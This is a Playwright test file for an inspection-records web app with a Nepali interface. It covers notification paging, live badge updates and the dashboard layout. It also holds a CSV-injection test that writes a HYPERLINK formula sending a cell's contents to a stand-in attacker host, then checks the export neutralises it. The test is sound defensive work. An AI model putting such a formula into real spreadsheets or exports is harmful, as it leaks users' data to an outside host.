// The manager's notices at a year's volume and the export a spreadsheet can trust: the list pages
// as it scrolls with only a screenful in the page, the bell rises by itself (its poll, or the app's
// return to the front) when an operator sends a record from another browser, and the export's
// formula cells are written as text.
import { readFile } from 'node:fs/promises';
import { inspectionCategories } from '@korvel/catalogue';
import type { Browser, Page } from '@playwright/test';
import Papa from 'papaparse';
import { expect, loginAs, test, type Api } from '../fixtures';
import { clockToday } from '../support/clock';
import { openMenuEntry, topPage } from '../support/screens';

const bell = (page: Page) => page.getByTestId('notification-bell');
const badge = (page: Page) => page.getByTestId('notification-badge');
const notices = (page: Page) => topPage(page, 'NotificationRoute');

async function unreadCount(api: Api, token: string): Promise<number> {
  return ((await api.get('notification/count', token)) as { data: number }).data;
}

interface Summary {
  record_id: string;
  status: string;
  submitted_by: string;
  facility_identifier: string;
}

async function todaysWellPumps(api: Api): Promise<Summary[]> {
  const token = await api.login('manager', 'manager');
  const found = (await api.get(
    `record/manager?from_date=${clockToday}&to_date=${clockToday}&operator_id=all&facility_type=WP&frequency_type=daily`,
    token,
  )) as { data: Summary[] };
  return found.data;
}

test('the notice list pages 50 at a time as it scrolls, with only a screenful in the page', async ({
  page,
  api,
}) => {
  await api.control('notifications/bulk', { username: 'manager', count: 240 });
  const token = await api.login('manager', 'manager');
  const total = await unreadCount(api, token);
  const pages: string[] = [];
  page.on('request', (request) => {
    if (request.url().includes('/notification/list')) pages.push(request.url());
  });

  await loginAs(page, 'manager', 'manager');
  await expect(badge(page)).toHaveText(String(total));
  await bell(page).click();
  const list = notices(page).getByTestId('notification-list');
  await expect(list).toHaveAttribute('data-count', '50');
  await expect(list.getByTestId('notification-card').first()).toBeInViewport();
  expect(await list.getByTestId('notification-card').count()).toBeLessThan(30);

  // Each scroll to the end asks for the next 50, older than the last one shown.
  const scroller = notices(page).locator('.korvel-notification-screen__body');
  await expect(async () => {
    await scroller.evaluate((element) => {
      element.scrollTop = element.scrollHeight;
    });
    await expect(list).toHaveAttribute('data-count', String(total), { timeout: 500 });
  }).toPass({ timeout: 30_000 });
  expect(pages.filter((url) => url.includes('before_id=')).length).toBeGreaterThanOrEqual(4);
  expect(pages.every((url) => url.includes('limit=50'))).toBe(true);

  // At the end: the oldest bulk notice on screen, still only a screenful in the page.
  await expect(async () => {
    await scroller.evaluate((element) => {
      element.scrollTop = element.scrollHeight;
    });
    await expect(list.getByTestId('notification-card').last()).toBeInViewport({ timeout: 500 });
  }).toPass({ timeout: 10_000 });
  await expect(list.getByText('#240', { exact: true })).toHaveCount(1);
  expect(await list.getByTestId('notification-card').count()).toBeLessThan(30);
});

/** The operator corrects a pending well pump record of today from a browser of their own. */
async function operatorCorrectsFromAnotherBrowser(
  api: Api,
  browser: Browser,
  serverUrl: string,
): Promise<Summary> {
  const pending = (await todaysWellPumps(api)).find(
    (r) => r.status === 'Pending' && r.submitted_by === 'Hari Thapa',
  );
  if (pending === undefined) throw new Error('the demo data has no pending well pump today');
  const form = inspectionCategories.daily.find((f) => f.postName === 'wellpump');
  const sample = { numeric: '777', text: 'ok', time: '06:00:00', '': 'ok' } as const;
  const multipart: Record<string, string> = {
    dropdown: pending.facility_identifier,
    submitted_datetime: `${clockToday} 07:00:00.000`,
  };
  for (const item of form?.groups.flatMap((group) => group.items) ?? [])
    if (item.required) multipart[item.name] = sample[item.kind ?? ''];
  const operator = await browser.newContext({ baseURL: serverUrl });
  try {
    const operatorToken = await api.login('operator1', 'operator');
    const sent = await operator.request.post(
      `/api/v1/record/daily/wellpump/${pending.facility_identifier}/${pending.record_id}`,
      { headers: { authorization: `Bearer ${operatorToken}` }, multipart },
    );
    expect(sent.status()).toBe(200);
  } finally {
    await operator.close();
  }
  return pending;
}

/** The main frame's loads from now on: a reload would be one. */
function pageLoads(page: Page): string[] {
  const loads: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) loads.push(frame.url());
  });
  return loads;
}

test('a record an operator sends from another browser raises the bell within 35 s by itself: no reload, no return to the front', async ({
  page,
  api,
  browser,
  server,
}) => {
  const token = await api.login('manager', 'manager');
  const before = await unreadCount(api, token);
  await loginAs(page, 'manager', 'manager');
  await expect(badge(page)).toHaveText(String(before));
  const loads = pageLoads(page);
  let fronts = 0;
  await page.exposeFunction('__korvelFront', () => (fronts += 1));
  await page.evaluate(() => {
    document.addEventListener('visibilitychange', () => {
      void (window as unknown as { __korvelFront: () => Promise<void> }).__korvelFront();
    });
  });

  await operatorCorrectsFromAnotherBrowser(api, browser, server.url);
  const sentAt = await page.evaluate(() => Date.now());
  expect(await unreadCount(api, token)).toBe(before + 1);
  // Nothing has asked yet: the badge still shows the count from the sign-in.
  await expect(badge(page)).toHaveText(String(before));

  // The page's own clock moves on 30 s (the tab stays in front all along): the poll asks.
  const polled = page.waitForRequest(
    (request) => new URL(request.url()).pathname.endsWith('/notification/count'),
    { timeout: 10_000 },
  );
  await page.clock.fastForward(30_000);
  await polled;
  await expect(badge(page)).toHaveText(String(before + 1), { timeout: 5_000 });
  const raisedAt = await page.evaluate(() => Date.now());
  expect(raisedAt - sentAt).toBeLessThanOrEqual(35_000);
  await expect(page.getByTestId('new-notice-toast')).toBeVisible();
  expect(loads).toEqual([]);
  expect(fronts).toBe(0);
});

test('a record an operator sends from another browser raises the bell when the app comes back to the front, without a reload', async ({
  page,
  api,
  browser,
  server,
}) => {
  const token = await api.login('manager', 'manager');
  const before = await unreadCount(api, token);
  await loginAs(page, 'manager', 'manager');
  await expect(badge(page)).toHaveText(String(before));
  const loads = pageLoads(page);

  const pending = await operatorCorrectsFromAnotherBrowser(api, browser, server.url);
  expect(await unreadCount(api, token)).toBe(before + 1);

  // The app comes back to the front (the manager returns to its tab): the count is asked again.
  await page.evaluate(() => document.dispatchEvent(new Event('visibilitychange')));
  await expect(badge(page)).toHaveText(String(before + 1), { timeout: 5_000 });
  expect(loads).toEqual([]);

  // The notice shows as a toast whose "Open" opens the record.
  const toast = page.getByTestId('new-notice-toast');
  await expect(toast).toBeVisible();
  await toast.getByRole('button', { name: 'खोल्नुहोस्' }).click();
  await expect(page).toHaveURL(new RegExp(`/${pending.record_id}$`));
  await expect(topPage(page, 'RecordReviewRoute')).toBeVisible();
  await expect(toast).toHaveCount(0);
});

test("the export writes a remark that a spreadsheet would run as a formula with a leading '", async ({
  page,
  api,
}) => {
  const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
  const target = (await todaysWellPumps(api)).find((r) => r.status === 'Pending');
  if (target === undefined) throw new Error('the demo data has no pending well pump today');
  await api.control('review', {
    recordId: Number(target.record_id),
    action: 'sendback',
    remarks: formula,
    reviewer: 'Manager',
  });

  await loginAs(page, 'manager', 'manager');
  await openMenuEntry(page, 'प्रतिवेदनहरू');
  const reports = topPage(page, 'ReportsRoute');
  await expect(reports.getByLabel('मिति देखि')).toHaveValue(clockToday);
  await reports.locator('form').getByRole('button', { name: 'खोजी' }).click();
  await expect(reports.getByTestId('report-results')).toBeVisible();

  const download = page.waitForEvent('download');
  await reports.getByRole('button', { name: 'CSV निर्यात' }).click();
  const bytes = await readFile(await (await download).path());
  const rows = Papa.parse<string[]>(bytes.subarray(3).toString('utf8'), {
    skipEmptyLines: true,
  }).data;
  const row = rows.find((cells) => cells[0] === target.record_id);
  expect(row?.[9]).toBe(`'${formula}`);
  // No other cell of the file starts a formula either.
  const risky = rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell));
  expect(risky).toEqual([]);
});

test('the dashboard at 1366×768: counts in the legend, a colour per slice, the trend and the backlog', async ({
  page,
  api,
}, testInfo) => {
  await page.setViewportSize({ width: 1366, height: 768 });
  const token = await api.login('manager', 'manager');
  const answer = (await api.get('manager/dashboard', token)) as {
    data: {
      facility_types_with_facility_count: Record<string, number>;
      records_last_30_days: {
        date: string;
        submitted: number;
        approved: number;
        pending: number;
      }[];
      pending_backlog: { count: number; oldest_age_days: number | null };
    };
  };
  const { data } = answer;
  const nepaliDigits = (value: number) =>
    String(value).replace(/[0-9]/g, (d) => String.fromCharCode(0x0966 + Number(d)));

  await loginAs(page, 'manager', 'manager');
  const home = page.getByTestId('manager-home');
  const legend = home.locator('.korvel-homepage-chart__legend-item');
  await expect(legend).toHaveCount(Object.keys(data.facility_types_with_facility_count).length);
  await expect(legend.getByTestId('legend-count')).toHaveText(
    Object.values(data.facility_types_with_facility_count).map(nepaliDigits),
  );
  const colours = await legend
    .locator('.korvel-homepage-chart__swatch')
    .evaluateAll((swatches) => swatches.map((swatch) => getComputedStyle(swatch).backgroundColor));
  expect(new Set(colours).size).toBe(colours.length);

  const trend = home.getByTestId('records-trend');
  await expect(trend.getByTestId('trend-day')).toHaveCount(30);
  const sum = (key: 'submitted' | 'approved' | 'pending') =>
    data.records_last_30_days.reduce((total, day) => total + day[key], 0);
  await expect(trend.getByTestId('trend-total-submitted')).toHaveText(
    nepaliDigits(sum('submitted')),
  );
  await expect(trend.getByTestId('trend-total-approved')).toHaveText(nepaliDigits(sum('approved')));
  await expect(trend.getByTestId('trend-total-pending')).toHaveText(nepaliDigits(sum('pending')));
  expect(sum('submitted')).toBeGreaterThan(0);
  await expect(trend.getByTestId('pending-backlog')).toContainText(
    nepaliDigits(data.pending_backlog.count),
  );

  // The trend stands beside the chart on a laptop.
  const chartBox = await home.locator('.korvel-homepage-chart').boundingBox();
  const trendBox = await trend.boundingBox();
  expect(trendBox && chartBox && trendBox.x > chartBox.x + chartBox.width - 1).toBe(true);
  await testInfo.attach('dashboard-1366x768', {
    body: await page.screenshot(),
    contentType: 'image/png',
  });
});
